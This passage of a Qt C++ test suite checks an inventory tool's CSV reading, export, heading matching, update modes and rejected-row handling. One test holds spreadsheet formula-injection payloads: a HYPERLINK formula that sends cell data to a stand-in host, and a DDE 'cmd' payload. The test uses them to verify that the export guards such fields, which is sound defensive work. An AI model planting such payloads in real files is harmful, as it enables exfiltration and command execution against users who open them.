// CSV in and out below the windows: reading and writing the format, export of every table, import with
// heading matching, the three ways with existing records, rejected rows, the dry run, one transaction
// after a backup, and the round trip of every table into a new inventory.
#include "../support/CoreTestMain.h"
#include "../support/Fixtures.h"

#include "inventory/Backups.h"
#include "inventory/Csv.h"
#include "inventory/Import.h"
#include "inventory/Transfer.h"
#include "store/Database.h"
#include "store/ResultSet.h"

#include <QDir>
#include <QStringEncoder>

using Transfer::Existing;

namespace {

// Encodes with a byte-order mark, as UTF-16 files carry one.
QByteArray utf16(const QString& text, QStringConverter::Encoding encoding)
{
    QStringEncoder encoder(encoding, QStringConverter::Flag::WriteBom);
    return encoder.encode(text);
}

// Collects every record's fields, with the heading record first.
QList<QStringList> fieldsOf(const Csv::Document& document)
{
    QList<QStringList> all;
    for (qsizetype record = 0; record < document.size(); ++record)
        all.append(document.fields(record));
    return all;
}

// The 1-based line each record starts on. A record holding quoted line ends spans several lines,
// but only its first is reported.
QList<int> linesOf(const Csv::Document& document)
{
    QList<int> lines;
    for (qsizetype record = 0; record < document.size(); ++record)
        lines.append(document.line(record));
    return lines;
}

// A source for a table. Its name defaults to the table name plus ".csv", so "machines" is reported
// as "machines.csv".
Transfer::Source source(const QString& table, const QByteArray& bytes, const QString& name = {})
{
    return {table, name.isEmpty() ? table + QStringLiteral(".csv") : name, bytes};
}

QByteArray exported(Database& db, const QString& table, bool withPasswords = true)
{
    // qFatal ends the whole test run, so a failed export never yields bytes for a test to compare.
    const Transfer::Exported out = Transfer::exportTable(db, table, withPasswords);
    if (!out.outcome.ok())
        qFatal("export of %s: %s", qPrintable(table), qPrintable(out.outcome.message));
    return out.csv;
}

} // namespace

class TestTransfer : public QObject
{
    Q_OBJECT
private slots:
    void readsWhatSpreadsheetsWrite_data();
    void readsWhatSpreadsheetsWrite();
    void refusesWhatItCannotRead_data();
    void refusesWhatItCannotRead();
    void writesFieldsAsTheFormatSays_data();
    void writesFieldsAsTheFormatSays();

    void exportsEveryTableWithItsColumnNames();
    void passwordsStayOutUnlessAsked();
    void formulaCellsGoOutAsTextAndComeBackAsTheyWere();
    void aFileIsWrittenWholeOrNotAtAll();
    void anInventoryIsNeverWrittenOver();

    void headingsMatchColumnNamesAndCaptions();
    void headingsThatMatchNothingRefuseTheFile();
    void aHeadingWiderThanAnyTableIsRefused();
    void existingRecords_data();
    void existingRecords();
    void updateKeepsStoredPasswordsForEmptyCells();
    void rejectedRowsNameTheirLinesAndNothingIsWritten();
    void aShortRowIsRejectedRatherThanBlankingStoredValues();
    void updateByANameTwoMachinesShareIsRefused();
    void dryRunWritesNothing();
    void aFailedWriteLeavesEverythingAsItWas();
    void installationsTakeASeatAndNameWhatExists();
    void machineUsersFindPeopleByUserNameOrName();
    void cancelledImportWritesNothing();
    void chosenColumns_data();
    void chosenColumns();
    void skippedRejectedRows_data();
    void skippedRejectedRows();
    void rejectedRowsAreSavedAsTheFileHasThem_data();
    void rejectedRowsAreSavedAsTheFileHasThem();

    void roundTripOfEveryTable_data();
    void roundTripOfEveryTable();

private:
    // One temporary directory holds the backups of every test function, and QTemporaryDir deletes
    // it when the test object is destroyed.
    QTemporaryDir m_backups;
};

void TestTransfer::readsWhatSpreadsheetsWrite_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QList<QStringList>>("records");
    QTest::addColumn<QList<int>>("lines");
    QTest::addColumn<QString>("delimiter");

    // Each row gives the bytes, the expected records with the heading first, the line each record
    // starts on, and the delimiter found.
    const QList<QStringList> ab{{"a", "b"}, {"1", "2"}};
    QTest::newRow("CRLF") << QByteArray("a,b\r\n1,2\r\n") << ab << QList<int>{1, 2} << ",";
    QTest::newRow("LF") << QByteArray("a,b\n1,2\n") << ab << QList<int>{1, 2} << ",";
    // A lone CR also ends a line.
    QTest::newRow("lone CR") << QByteArray("a,b\r1,2\r") << ab << QList<int>{1, 2} << ",";
    QTest::newRow("no line end at the end") << QByteArray("a,b\r\n1,2") << ab << QList<int>{1, 2} << ",";
    QTest::newRow("blank lines skipped") << QByteArray("\r\na,b\r\n\r\n\n1,2\r\n\r\n") << ab << QList<int>{2, 5} << ",";
    // Semicolons are the delimiter here, so "2,5" is one field.
    QTest::newRow("semicolon") << QByteArray("a;b\r\n1;2,5\r\n") << QList<QStringList>{{"a", "b"}, {"1", "2,5"}}
                               << QList<int>{1, 2} << ";";
    QTest::newRow("tab") << QByteArray("a\tb\n1,0\t2;0\n") << QList<QStringList>{{"a", "b"}, {"1,0", "2;0"}}
                         << QList<int>{1, 2} << "\t";
    // Only the unquoted heading is counted when choosing the delimiter. The semicolons inside
    // quotes do not make it a semicolon file.
    QTest::newRow("delimiter inside a quoted heading does not count")
        << QByteArray("\"a;b;c\",d\n1,2\n") << QList<QStringList>{{"a;b;c", "d"}, {"1", "2"}} << QList<int>{1, 2}
        << ",";
    // With no delimiter in the file, it is read as comma-separated.
    QTest::newRow("one column") << QByteArray("Location\nAttic\n") << QList<QStringList>{{"Location"}, {"Attic"}}
                                << QList<int>{1, 2} << ",";
    QTest::newRow("quoted delimiter, doubled quotes")
        << QByteArray("a,b\n\"x, y\",\"say \"\"hi\"\"\"\n") << QList<QStringList>{{"a", "b"}, {"x, y", "say \"hi\""}}
        << QList<int>{1, 2} << ",";
    QTest::newRow("line ends inside quotes are kept and counted")
        << QByteArray("a,b\r\n\"one\r\ntwo\",\"3\n4\"\r\n5,6\r\n")
        << QList<QStringList>{{"a", "b"}, {"one\r\ntwo", "3\n4"}, {"5", "6"}} << QList<int>{1, 2, 5} << ",";
    QTest::newRow("empty fields") << QByteArray("a,b,c\n,,\n\"\",x,\n")
                                  << QList<QStringList>{{"a", "b", "c"}, {"", "", ""}, {"", "x", ""}}
                                  << QList<int>{1, 2, 3} << ",";
    // A quote inside an unquoted field is an ordinary character.
    QTest::newRow("a quote inside a plain field is text")
        << QByteArray("a\n5\" disk\n") << QList<QStringList>{{"a"}, {"5\" disk"}} << QList<int>{1, 2} << ",";
    const QString accented = QStringLiteral("Zoë Ångström, 東京");
    const QString text = QStringLiteral("Name\n\"") + accented + QStringLiteral("\"\n");
    QTest::newRow("UTF-8") << text.toUtf8() << QList<QStringList>{{"Name"}, {accented}} << QList<int>{1, 2} << ",";
    // A UTF-8 BOM is dropped and the text is read the same as without it.
    QTest::newRow("UTF-8 with BOM") << QByteArray("\xEF\xBB\xBF") + text.toUtf8()
                                    << QList<QStringList>{{"Name"}, {accented}} << QList<int>{1, 2} << ",";
    QTest::newRow("UTF-16LE with BOM") << utf16(text, QStringConverter::Utf16LE)
                                       << QList<QStringList>{{"Name"}, {accented}} << QList<int>{1, 2} << ",";
    // The last record has no line end.
    QTest::newRow("UTF-16BE with BOM") << utf16(QStringLiteral("a;b\r\n1;") + accented, QStringConverter::Utf16BE)
                                       << QList<QStringList>{{"a", "b"}, {"1", accented}} << QList<int>{1, 2} << ";";
}

void TestTransfer::readsWhatSpreadsheetsWrite()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QList<QStringList>, records);
    QFETCH(QList<int>, lines);
    QFETCH(QString, delimiter);
    const Csv::Document document = Csv::read(bytes);
    QVERIFY2(document.ok, qPrintable(document.error));
    QCOMPARE(fieldsOf(document), records);
    QCOMPARE(linesOf(document), lines);
    // The delimiter is turned into a QString so it can be compared with the text in the data row.
    QCOMPARE(QString(document.delimiter), delimiter);
}

void TestTransfer::refusesWhatItCannotRead_data()
{
    QTest::addColumn<QByteArray>("bytes");
    // Each row gives bytes the reader must refuse and the error it must report, which names the
    // line.
    QTest::addColumn<QString>("error");
    QTest::newRow("invalid UTF-8") << QByteArray("a,b\n1,2\n\"x\ny\",\xC3\x28\n")
                                   << "line 4: the bytes are not valid UTF-8 text";
    // A Latin-1 byte is not accepted as another encoding; it is refused as invalid UTF-8.
    QTest::newRow("Latin-1 is not guessed")
        << QByteArray("Name\nCaf\xE9\n") << "line 2: the bytes are not valid UTF-8 text";
    QByteArray broken = utf16(QStringLiteral("a\n"), QStringConverter::Utf16LE);
    broken += QByteArray("\x00\xD8\n\x00", 4); // a high surrogate alone
    QTest::newRow("invalid UTF-16") << broken << "line 2: the bytes are not valid UTF-16LE text";
    // A quote left open is reported on the line where it opened, not where the file ends.
    QTest::newRow("quote not closed") << QByteArray("a,b\n1,\"open\n\nstill\n")
                                      << "line 2: a quoted field is not closed";
    QTest::newRow("text after a closing quote")
        << QByteArray("a,b\n\"1\"x,2\n") << "line 2: a quoted field must end at a delimiter or a line end";
    QTest::newRow("NUL") << QByteArray("MachineName,Model\r\n\"a\rb\",x\r\nPC\0NUL,y\r\n", 38)
                         << "line 4: a field holds a NUL character";
    QTest::newRow("NUL in UTF-16") << utf16(QStringLiteral("a\nb\n\"c\nd\",x%1\n").arg(QChar(0)),
                                            QStringConverter::Utf16LE)
                                   << "line 4: a field holds a NUL character";
}

void TestTransfer::refusesWhatItCannotRead()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, error);
    const Csv::Document document = Csv::read(bytes);
    QVERIFY(!document.ok);
    QCOMPARE(document.error, error);
    // A refused file yields no records at all.
    QVERIFY(document.isEmpty());
}

void TestTransfer::writesFieldsAsTheFormatSays_data()
{
    // Each row gives one field and the exact bytes it must be written as.
    QTest::addColumn<QString>("field");
    QTest::addColumn<QByteArray>("written");
    QTest::newRow("plain") << "Plain text" << QByteArray("Plain text");
    QTest::newRow("empty") << "" << QByteArray("");
    // Fields are quoted only when they hold the comma delimiter, a quote, CR or LF. Quotes inside
    // them are doubled.
    QTest::newRow("comma") << "a, b" << QByteArray("\"a, b\"");
    QTest::newRow("quote") << "5\" disk" << QByteArray("\"5\"\" disk\"");
    QTest::newRow("LF") << "one\ntwo" << QByteArray("\"one\ntwo\"");
    QTest::newRow("CR") << "one\rtwo" << QByteArray("\"one\rtwo\"");
    QTest::newRow("non-ASCII") << QStringLiteral("Zoë") << QStringLiteral("Zoë").toUtf8();
    // Files are written with commas, so a semicolon needs no quoting.
    QTest::newRow("semicolon needs nothing") << "a;b" << QByteArray("a;b");
    // What a spreadsheet program would run as a formula is written after an apostrophe.
    QTest::newRow("formula") << "=HYPERLINK(\"http://example.invalid/?x=\"&A1;\"click\")"
                             << QByteArray("\"'=HYPERLINK(\"\"http://example.invalid/?x=\"\"&A1;\"\"click\"\")\"");
    // A field starting with =, +, -, @, tab or CR gets an apostrophe in front, so a spreadsheet
    // reads it as text.
    QTest::newRow("plus") << "+cmd|'/C calc'!A0" << QByteArray("'+cmd|'/C calc'!A0");
    QTest::newRow("at") << "@SUM(1+1)" << QByteArray("'@SUM(1+1)");
    QTest::newRow("minus") << "-1" << QByteArray("'-1");
    QTest::newRow("tab first") << "\tx" << QByteArray("'\tx");
    // A leading CR is both guarded and quoted.
    QTest::newRow("CR first") << "\rx" << QByteArray("\"'\rx\"");
    // Leading apostrophes followed by a formula sign get one more apostrophe. On reading, exactly
    // one is taken off again.
    QTest::newRow("apostrophe before a formula") << "'=1" << QByteArray("''=1");
    QTest::newRow("apostrophes before a formula") << "''-1" << QByteArray("'''-1");
    // An apostrophe before ordinary text is left alone, so reading it back keeps it.
    QTest::newRow("apostrophe before text") << "'quoted" << QByteArray("'quoted");
    QTest::newRow("apostrophes only") << "''" << QByteArray("''");
    // Only the first character decides; formula signs later in the field need nothing.
    QTest::newRow("formula signs later") << "a=b-c" << QByteArray("a=b-c");
}

void TestTransfer::writesFieldsAsTheFormatSays()
{
    QFETCH(QString, field);
    QFETCH(QByteArray, written);
    QByteArray out;
    // A second field, "x", shows that each record is comma-separated and ends with CRLF.
    Csv::appendRecord(out, {field, QStringLiteral("x")});
    QCOMPARE(out, written + ",x\r\n");
    // What is written reads back as it was, without the apostrophe a formula is guarded with.
    const Csv::Document back = Csv::read(out);
    QVERIFY(back.ok);
    // Two fields prove the guarded or quoted first field was not split.
    QCOMPARE(back.fieldCount(0), 2);
    // unguarded removes the apostrophe the writer added, and the result must equal the original
    // field.
    QCOMPARE(Csv::unguarded(back.field(0, 0)).toString(), field);
    QCOMPARE(Csv::unguarded(back.field(0, 1)).toString(), QStringLiteral("x"));
}

void TestTransfer::exportsEveryTableWithItsColumnNames()
{
    TempDatabase file;
    // The notes hold a comma and quotes, to show quoting in the exported row.
    const QString machine =
        addMachine(file, {{"MachineName", "ws-01"}, {"SerialNumber", "SN1"}, {"Notes", "a, \"b\""}});
    const QString person = addPerson(file, {{"FirstName", "Ada"}, {"LastName", "Lovelace"}, {"UserName", "ada"}});
    const QString product = addSoftware(file, {{"Product", "Editor"}, {"Version", "2"}, {"Seats", "5"}});
    // The link tables join by key, so their exports can show names in place of keys.
    file.addRow(QStringLiteral("MachinePeople"), {{"ID_Machine", machine}, {"ID_People", person}});
    file.addRow(QStringLiteral("MachineSoftware"),
                {{"ID_Machine", machine}, {"ID_Software", product}, {"SoftwareProduct", "Editor"}});
    file.addRow(QStringLiteral("MachineLocations"), {{"Location", "Attic"}});
    file.addRow(QStringLiteral("MachineFunctions"), {{"Function", "Server"}});
    file.addRow(QStringLiteral("Email"), {{"ID_People", person}, {"EmailAddress", "ada@example.invalid"}});

    // Each table exports every column under its stored name, in table order. Empty values are
    // empty fields, and Notes is quoted with doubled quotes.
    QCOMPARE(exported(file.db(), QStringLiteral("machines")),
             QByteArray("ID_Machine,MachineName,Model,Processor,RAM,RAM_Modules,HD,SerialNumber,OSVersion,Function,"
                        "IPAddress,SubnetMask,MACAddress,Location,Notes,AdminLongName,AdminShortName,AdminPassword,"
                        "BUAdminLongName,BUAdminShortName,BUAdminPassword,OtherAdminLongName,OtherAdminShortName,"
                        "OtherAdminPassword,AdminNotes\r\n"
                        "1,ws-01,,,,,,SN1,,,,,,,\"a, \"\"b\"\"\",,,,,,,,,,\r\n"));
    QCOMPARE(exported(file.db(), QStringLiteral("people")),
             QByteArray("ID_People,FirstName,LastName,UserName,ShortName,Password,AdminPrivs,Notes\r\n"
                        "1,Ada,Lovelace,ada,,,,\r\n"));
    QCOMPARE(exported(file.db(), QStringLiteral("software")),
             QByteArray("ID_Software,Product,Version,SerialNum,Seats,SeatsAvailable,Notes\r\n1,Editor,2,,5,,\r\n"));
    QCOMPARE(exported(file.db(), QStringLiteral("email")),
             QByteArray("ID_Email,ID_People,EmailAddress,EmailLoginID,EmailLoginPW,IncomingServer,OutgoingServer,"
                        "Notes\r\n1,1,ada@example.invalid,,,,,\r\n"));
    QCOMPARE(exported(file.db(), QStringLiteral("locations")), QByteArray("ID_Location,Location\r\n1,Attic\r\n"));
    QCOMPARE(exported(file.db(), QStringLiteral("functions")), QByteArray("ID_Function,Function\r\n1,Server\r\n"));
    // machine-users and installations export names from the joined rows, not their keys.
    QCOMPARE(exported(file.db(), QStringLiteral("machine-users")),
             QByteArray("MachineName,UserName,FirstName,LastName\r\nws-01,ada,Ada,Lovelace\r\n"));
    QCOMPARE(exported(file.db(), QStringLiteral("installations")),
             QByteArray("MachineName,Product,Version\r\nws-01,Editor,2\r\n"));
    // A name outside the exportable tables is refused, not failed.
    QCOMPARE(Transfer::exportTable(file.db(), QStringLiteral("Logins"), true).outcome.kind, Outcome::Kind::Refused);
}

void TestTransfer::passwordsStayOutUnlessAsked()
{
    TempDatabase file;
    addMachine(file, {{"MachineName", "ws"},
                      {"AdminPassword", "fake-admin-1"},
                      {"BUAdminPassword", "fake-admin-2"},
                      {"OtherAdminPassword", "fake-admin-3"},
                      {"AdminShortName", "root"}});
    const QString person = addPerson(file, {{"UserName", "ada"}, {"Password", "fake-user-pw"}});
    file.addRow(QStringLiteral("Email"), {{"ID_People", person}, {"EmailLoginPW", "fake-mail-pw"}});
    // Each table is exported twice: with passwords off, no "fake-" value appears; with them on,
    // one does.
    for (const char* table : {"machines", "people", "email"}) {
        const QByteArray without = exported(file.db(), QLatin1String(table), false);
        const QByteArray with = exported(file.db(), QLatin1String(table), true);
        QVERIFY2(!without.contains("fake-"), table);
        QVERIFY2(with.contains("fake-"), table);
    }
    // With passwords off only the password columns are emptied. AdminShortName "root" stays,
    // followed by an empty AdminPassword field.
    QVERIFY(exported(file.db(), QStringLiteral("machines"), false).contains(",root,,"));
}

void TestTransfer::headingsMatchColumnNamesAndCaptions()
{
    TempDatabase file;
    // Semicolons are the delimiter. The headings differ from the column names in case, spacing and
    // punctuation, and one uses a caption ("Hard Drive:").
    const QByteArray csv = " machine name ;SERIALNUMBER;Hard Drive:;OS/Version;Colour;ID\r\n"
                           "ws-01;SN1;512 GB;Debian;blue;77\r\n";
    // preview plans the import without writing anything.
    const Transfer::Plan plan = Transfer::preview(file.db(), {source(QStringLiteral("machines"), csv)}, Existing::Skip);
    QVERIFY2(plan.outcome.ok(), qPrintable(plan.outcome.message));
    const Transfer::TablePlan& machines = plan.tables.constFirst();
    // One entry per heading. An empty entry means the heading is ignored, and "ID" maps to the
    // key.
    QCOMPARE(machines.columns, (QStringList{"MachineName", "SerialNumber", "HD", "OSVersion", "", "ID_Machine"}));
    // Only headings that match nothing are listed as unknown. The key heading is not unknown.
    QCOMPARE(machines.unknown, QStringList{"Colour"});
    QCOMPARE(machines.mappingLines(), (QStringList{
                                          "\" machine name \" -> MachineName",
                                          "\"SERIALNUMBER\" -> SerialNumber",
                                          "\"Hard Drive:\" -> HD",
                                          "\"OS/Version\" -> OSVersion",
                                          "\"Colour\" is ignored",
                                          "\"ID\" is the key ID_Machine, which the inventory gives",
                                      }));
    // The first rows are kept as the file has them, including ignored fields and the key value.
    QCOMPARE(machines.firstRows, (QList<QStringList>{{"ws-01", "SN1", "512 GB", "Debian", "blue", "77"}}));
    // What the command line prints names each heading once, the ignored one too.
    QCOMPARE(plan.summary(), (QStringList{
                                 "machines.csv into machines: 1 new, 0 updated, 0 skipped, 0 rejected",
                                 "  \" machine name \" -> MachineName",
                                 "  \"SERIALNUMBER\" -> SerialNumber",
                                 "  \"Hard Drive:\" -> HD",
                                 "  \"OS/Version\" -> OSVersion",
                                 "  \"Colour\" is ignored",
                                 "  \"ID\" is the key ID_Machine, which the inventory gives",
                             }));

    // The same source is now imported for real.
    const Transfer::Imported imported =
        Transfer::import(file.db(), {source(QStringLiteral("machines"), csv)}, Existing::Skip, m_backups.path());
    QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
    // The key is 1 as the inventory assigns it, not the file's 77, and "Colour" was stored
    // nowhere.
    QCOMPARE(file.column(QStringLiteral("SELECT ID_Machine || '|' || MachineName || '|' || SerialNumber || '|' || "
                                        "HD || '|' || OSVersion FROM Machines")),
             QStringList{"1|ws-01|SN1|512 GB|Debian"});
}

void TestTransfer::headingsThatMatchNothingRefuseTheFile()
{
    TempDatabase file;
    // Three files are refused: headings that match nothing, a key heading alone (nothing to fill),
    // and an empty file.
    for (const QByteArray& csv : {QByteArray("Colour,Size\nblue,3\n"), QByteArray("ID_Machine\n5\n"), QByteArray()}) {
        const Transfer::Imported imported =
            Transfer::import(file.db(), {source(QStringLiteral("machines"), csv, QStringLiteral("in.csv"))},
                             Existing::Add, m_backups.path());
        QVERIFY(!imported.outcome.ok());
        // The refusal comes from the plan, so the import's outcome and its plan both fail.
        QVERIFY(!imported.plan.outcome.ok());
        QCOMPARE(imported.outcome.message,
                 csv.isEmpty() ? QStringLiteral("in.csv: the file is empty")
                               : QStringLiteral("in.csv: none of the headings names a column of machines"));
    }
    // Nothing is stored by any of the three attempts.
    QCOMPARE(file.count(QStringLiteral("Machines")), 0);
}

void TestTransfer::existingRecords_data()
{
    QTest::addColumn<QString>("table");
    QTest::addColumn<QByteArray>("csv");
    // The Existing mode is stored as an int and cast back in the test.
    QTest::addColumn<int>("mode");
    QTest::addColumn<QString>("counts");
    QTest::addColumn<QStringList>("rows");
    QTest::addColumn<QString>("select");

    // Each row lists machines by key, so new records show after the fixture's two.
    const QString machines = QStringLiteral("SELECT MachineName || '|' || SerialNumber || '|' || Model FROM Machines "
                                            "ORDER BY ID_Machine");
    // ws-01/SN1 and ws-02 without a serial number exist; a serial number finds a machine before its name does.
    const QByteArray machineCsv = "MachineName,SerialNumber,Model\n"
                                  "renamed,SN1,M1\n" // SN1: ws-01
                                  "ws-02,,M2\n"      // by name: ws-02
                                  "ws-02,SN9,M3\n"   // SN9 is new, though the name exists
                                  "ws-03,,M4\n";     // new
    // Skip: SN1 finds ws-01 and the name finds ws-02, so both are skipped. SN9 and ws-03 are new.
    QTest::newRow("machines skip") << "machines" << machineCsv << int(Existing::Skip)
                                   << "2 new, 0 updated, 2 skipped, 0 rejected"
                                   << QStringList{"ws-01|SN1|old", "ws-02||old", "ws-02|SN9|M3", "ws-03||M4"}
                                   << machines;
    // Update: ws-01 takes the name "renamed" and model M1, and ws-02 takes M2.
    QTest::newRow("machines update") << "machines" << machineCsv << int(Existing::Update)
                                     << "2 new, 2 updated, 0 skipped, 0 rejected"
                                     << QStringList{"renamed|SN1|M1", "ws-02||M2", "ws-02|SN9|M3", "ws-03||M4"}
                                     << machines;
    // Add: every row becomes a new record and the two existing ones stay as they were.
    QTest::newRow("machines add") << "machines" << machineCsv << int(Existing::Add)
                                  << "4 new, 0 updated, 0 skipped, 0 rejected"
                                  << QStringList{"ws-01|SN1|old", "ws-02||old",   "renamed|SN1|M1",
                                                 "ws-02||M2",     "ws-02|SN9|M3", "ws-03||M4"}
                                  << machines;

    const QString people = QStringLiteral("SELECT UserName || '|' || LastName FROM People ORDER BY ID_People");
    // People are found by UserName. "ada" exists and "bob" does not.
    const QByteArray peopleCsv = "User Name,Last Name\nada,Byron\nbob,Builder\n";
    QTest::newRow("people update") << "people" << peopleCsv << int(Existing::Update)
                                   << "1 new, 1 updated, 0 skipped, 0 rejected"
                                   << QStringList{"ada|Byron", "bob|Builder"} << people;
    QTest::newRow("people skip") << "people" << peopleCsv << int(Existing::Skip)
                                 << "1 new, 0 updated, 1 skipped, 0 rejected"
                                 << QStringList{"ada|Lovelace", "bob|Builder"} << people;

    const QString software = QStringLiteral(
        "SELECT Product || '|' || Version || '|' || Seats || '|' || SeatsAvailable FROM Software ORDER BY ID_Software");
    const QByteArray softwareCsv = "Product,Version,Seats\nEditor,2,9\nEditor,3,4\n";
    // Products are found by product and version. Editor 2 keeps its 5 available seats while Seats
    // becomes 9. The new Editor 3 starts with all 4 seats available.
    QTest::newRow("products by product and version")
        << "software" << softwareCsv << int(Existing::Update) << "1 new, 1 updated, 0 skipped, 0 rejected"
        << QStringList{"Editor|2|9|5", "Editor|3|4|4"} << software;

    const QString locations = QStringLiteral("SELECT Location FROM MachineLocations ORDER BY ID_Location");
    const QByteArray locationCsv = "Location\nAttic\nCellar\nCellar\n";
    // The second "Cellar" matches the one this import adds, so it is skipped along with "Attic".
    QTest::newRow("locations skip") << "locations" << locationCsv << int(Existing::Skip)
                                    << "1 new, 0 updated, 2 skipped, 0 rejected" << QStringList{"Attic", "Cellar"}
                                    << locations;
    QTest::newRow("locations add") << "locations" << locationCsv << int(Existing::Add)
                                   << "3 new, 0 updated, 0 skipped, 0 rejected"
                                   << QStringList{"Attic", "Attic", "Cellar", "Cellar"} << locations;
}

void TestTransfer::existingRecords()
{
    QFETCH(QString, table);
    QFETCH(QByteArray, csv);
    QFETCH(int, mode);
    QFETCH(QString, counts);
    QFETCH(QStringList, rows);
    QFETCH(QString, select);
    TempDatabase file;
    // Every row starts from the same inventory: two machines, one with no serial number, one
    // person, one product and one location.
    addMachine(file, {{"MachineName", "ws-01"}, {"SerialNumber", "SN1"}, {"Model", "old"}});
    addMachine(file, {{"MachineName", "ws-02"}, {"SerialNumber", ""}, {"Model", "old"}});
    addPerson(file, {{"UserName", "ada"}, {"LastName", "Lovelace"}});
    addSoftware(file, {{"Product", "Editor"}, {"Version", "2"}, {"Seats", "5"}, {"SeatsAvailable", "5"}});
    file.addRow(QStringLiteral("MachineLocations"), {{"Location", "Attic"}});

    const Transfer::Imported imported =
        Transfer::import(file.db(), {source(table, csv)}, Existing(mode), m_backups.path());
    QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
    // counts() gives the plan's new, updated, skipped and rejected totals.
    QCOMPARE(imported.plan.tables.constFirst().counts(), counts);
    QCOMPARE(file.column(select), rows);
}

void TestTransfer::updateKeepsStoredPasswordsForEmptyCells()
{
    TempDatabase file;
    addMachine(file, {{"MachineName", "ws"},
                      {"SerialNumber", "SN1"},
                      {"AdminPassword", "fake-kept"},
                      {"BUAdminPassword", "fake-replaced"}});
    // Only the serial number finds the machine. The empty AdminPassword cell keeps the stored
    // password, while the filled BUAdminPassword cell replaces its own.
    const QByteArray csv = "SerialNumber,AdminPassword,BUAdminPassword,Model\nSN1,,fake-new,M\n";
    const Transfer::Imported imported =
        Transfer::import(file.db(), {source(QStringLiteral("machines"), csv)}, Existing::Update, m_backups.path());
    QVERIFY2(imported.outcome.ok(), qPrintable(imported.outcome.message));
    QCOMPARE(file.value(QStringLiteral("SELECT AdminPassword || '|' || BUAdminPassword || '|' || Model FROM Machines")),
             QStringLiteral("fake-kept|fake-new|M"));
}

void TestTransfer::rejectedRowsNameTheirLinesAndNothingIsWritten()
{
    TempDatabase file;
    const QByteArray csv = "FirstName,UserName,AdminPrivs,Notes\r\n"
                           "Ada,ada,yes,\"two\r\nlines\"\r\n" // lines 2-3
                           "Bob,bob,maybe,\r\n"               // line 4
                           "Cy,cy,false,x,surplus\r\n"        // line 5
                           "\r\n"
                           "Di,di,TRUE\r\n"; // line 7, one field short
    const QList<Transfer::Source> sources{source(QStringLiteral("people"), csv, QStringLiteral("staff.csv"))};
    const Transfer::Imported imported = Transfer::import(file.db(), sources, Existing::Skip, m_backups.path());
    // Any rejected row refuses the whole import, although the plan itself succeeded.
    QCOMPARE(imported.outcome.kind, Outcome::Kind::Refused);
    QVERIFY(imported.plan.outcome.ok());
    QCOMPARE(imported.outcome.message, QStringLiteral("3 rows were rejected, so nothing was imported."));
    // The summary counts the blank line and names every rejected line with its reason.
    QCOMPARE(imported.plan.summary(), (QStringList{
                                          "staff.csv into people: 1 new, 0 updated, 0 skipped, 3 rejected, "
                                          "1 blank line skipped",
                                          "  \"FirstName\" -> FirstName",
                                          "  \"UserName\" -> UserName",
                                          "  \"AdminPrivs\" -> AdminPrivs",
                                          "  \"Notes\" -> Notes",
                                          "  Rejected line 4: AdminPrivs must be True or False, not \"maybe\"",
                                          "  Rejected line 5: line 5 has 5 fields, the heading has 4",
                                          "  Rejected line 7: line 7 has 3 fields, the heading has 4",
                                      }));
    QCOMPARE(file.count(QStringLiteral("People")), 0);
    // Nothing was written, so no backup was made.
    QVERIFY(imported.backup.isEmpty());
    QVERIFY(Backups::list(file.path(), m_backups.path()).isEmpty());

    // Without the bad rows it all lands, with the flag as the inventory keeps it.
    QByteArray good = csv;
    // Removes Bob's row, drops the surplus field, and gives Di's row its missing fourth field.
    good.replace("Bob,bob,maybe,\r\n", "").replace(",x,surplus", ",x").replace("TRUE\r\n", "TRUE,\r\n");
    const Transfer::Imported again =
        Transfer::import(file.db(), {source(QStringLiteral("people"), good)}, Existing::Skip, m_backups.path());
    QVERIFY2(again.outcome.ok(), qPrintable(again.outcome.message));
    // Flag text is stored as True or False: "yes" and "TRUE" become True, and "false" becomes
    // False.
    QCOMPARE(file.column(QStringLiteral("SELECT UserName || '|' || AdminPrivs || '|' || Notes FROM People")),
             (QStringList{"ada|True|two\r\nlines", "cy|False|x", "di|True|"}));
}

void TestTransfer::aShortRowIsRejectedRatherThanBlankingStoredValues()
{
    TempDatabase file;
    // The stored machine the short row would match in update mode.
    addMachine(file, {{"SerialNumber", "S5"},
                      {"MachineName", "PC5"},
                      {"Model", "M5"},
                      {"IPAddress", "10.0.0.5"},
                      {"Notes", "kept"}});
    // Spreadsheet programs write an empty row as delimiters only: skipped like a blank line, and counted.
    const QByteArray csv = "SerialNumber;MachineName;Model;IPAddress;Notes\r\n"
                           "S5;PC5-renamed\r\n"
                           ";;;;\r\n"
                           "\r\n"
                           ";;\r\n"
                           "S6;PC6;M6;10.0.0.6;new\r\n";
    const QList<Transfer::Source> sources{source(QStringLiteral("machines"), csv, QStringLiteral("in.csv"))};
    const Transfer::Imported imported = Transfer::import(file.db(), sources, Existing::Update, m_backups.path());
    // The rejection refuses the import, so even S6, counted as new, is not stored.
    QVERIFY(!imported.outcome.ok());
    const QStringList summary = imported.plan.summary();
    QCOMPARE(summary.constFirst(),
             QStringLiteral("in.csv into machines: 1 new, 0 updated, 0 skipped, 1 rejected, 3 blank lines skipped"));
    QCOMPARE(summary.constLast(), QStringLiteral("  Rejected line 2: line 2 has 2 fields, the heading has 5"));
    // Reading the short row as empty trailing fields would have blanked Model, IPAddress and
    // Notes. The stored row is unchanged.
    QCOMPARE(file.column(QStringLiteral("SELECT MachineName || '|' || Model || '|' || IPAddress || '|' || Notes "
                                        "FROM Machines")),
             QStringList{"PC5|M5|10.0.0.5|kept"});
}

void TestTransfer::updateByANameTwoMachinesShareIsRefused()
{
    TempDatabase file;
    // Two machines share the name, so a name alone cannot choose one.
    addMachine(file, {{"MachineName", "twin"}, {"Model", "first"}});
    addMachine(file, {{"MachineName", "twin"}, {"Model", "second"}});
    const QByteArray csv = "MachineName,Model\ntwin,new\n";
    const Transfer::Imported imported =
        Transfer::import(file.db(), {source(QStringLiteral("machines"), csv)}, Existing::Update, m_backups.path());
    QVERIFY(!imported.outcome.ok());
    const Transfer::TablePlan& plan = imported.plan.tables.constFirst();
    QCOMPARE(plan.rejected.size(), 1);
    QCOMPARE(plan.rejected.constFirst().line, 2);
    const QStringList keys = file.column(QStringLiteral("SELECT ID_Machine FROM Machines ORDER BY ID_Machine"));
    // The reason names both keys, taken from the table so it does not depend on how keys are
    // given.
    QCOMPARE(plan.rejected.constFirst().reason,
             QStringLiteral("2 machines are named \"twin\" (ID_Machine %1 and %2)").arg(keys.at(0), keys.at(1)));
